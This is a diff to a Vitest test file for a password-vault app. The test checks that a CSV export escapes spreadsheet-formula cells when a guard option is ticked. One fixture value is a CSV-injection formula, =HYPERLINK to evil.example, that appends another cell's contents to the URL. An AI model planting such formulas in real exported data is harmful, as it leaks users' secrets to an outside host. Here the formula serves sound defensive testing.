@@ -30,8 +30,8 @@ interface Tools {
   click(dialogClass: string, label: string): Promise<void>
 }
 
-async function mountTools(h: ReturnType<typeof useVaultHarness>): Promise<Tools> {
-  await h.open(DOCUMENT)
+async function mountTools(h: ReturnType<typeof useVaultHarness>, document_ = DOCUMENT): Promise<Tools> {
+  await h.open(document_)
   const toasts: string[] = []
   for (const kind of ['success', 'error'] as const) {
     vi.spyOn(ElMessage, kind).mockImplementation((options) => {
@@ -299,6 +299,52 @@ describe('exporting', () => {
     expect(confirm.mock.calls[0]![1]).toBe('警告')
     expect(saved.map((file) => file.name)).toEqual([expect.stringMatching(/^lockwren-export-\d{4}-\d\d-\d\d\.csv$/)])
     expect(await saved[0]!.blob.text()).toContain('"Root","Bank","alice","p1","",""')
+    expect(tools.toasts).toEqual(['导出完成'])
+  })
+
+  const RISKY = '=HYPERLINK("http://evil.example/?"&D2,"点我")'
+  const RISKY_DOCUMENT = JSON.stringify({
+    entries: [{ title: '@Bank', username: '-alice', password: RISKY, notes: '', id: 'e1', createdAt: 1, updatedAt: 2 }],
+    servers: [{ name: '+web', ip: '10.0.0.1', domain: '', username: 'root', password: '=pw', notes: '', id: 's1', createdAt: 1, updatedAt: 2 }],
+    passwordGroups: [],
+    serverGroups: [],
+  })
+
+  it.each([
+    {
+      choice: 'left on, as it starts',
+      untick: false,
+      rows: [
+        `"Root","'@Bank","'-alice","'=HYPERLINK(""http://evil.example/?""&D2,""点我"")","","",""`,
+        `"Root","'+web","10.0.0.1","","root","'=pw","",""`,
+      ],
+    },
+    {
+      choice: 'turned off',
+      untick: true,
+      rows: [
+        `"Root","@Bank","-alice","=HYPERLINK(""http://evil.example/?""&D2,""点我"")","","",""`,
+        `"Root","+web","10.0.0.1","","root","=pw","",""`,
+      ],
+    },
+  ])('offers 防止表格软件执行公式 in the warning; $choice, it gives both files these cells', async ({ untick, rows }) => {
+    const tools = await mountTools(h, RISKY_DOCUMENT)
+    const saved = answerDownloads('finished')
+    await tools.run('export')
+    await vi.waitFor(() => expect(tools.find('.el-message-box .export-formula-guard')).not.toBeNull())
+    const guard = tools.find('.el-message-box .export-formula-guard')!
+    const box = guard.querySelector<HTMLInputElement>('input')!
+    expect(guard.textContent?.trim()).toBe('防止表格软件执行公式')
+    expect(box.checked).toBe(true)
+    if (untick) {
+      box.click()
+      await flushPromises()
+      expect(box.checked).toBe(false)
+    }
+    await tools.click('el-message-box', '确定')
+    await vi.waitFor(() => expect(saved).toHaveLength(2))
+    const written = await Promise.all(saved.map((file) => file.blob.text()))
+    expect(written.map((csv) => csv.split('\r\n')[1])).toEqual(rows)
     expect(tools.toasts).toEqual(['导出完成'])
   })
 
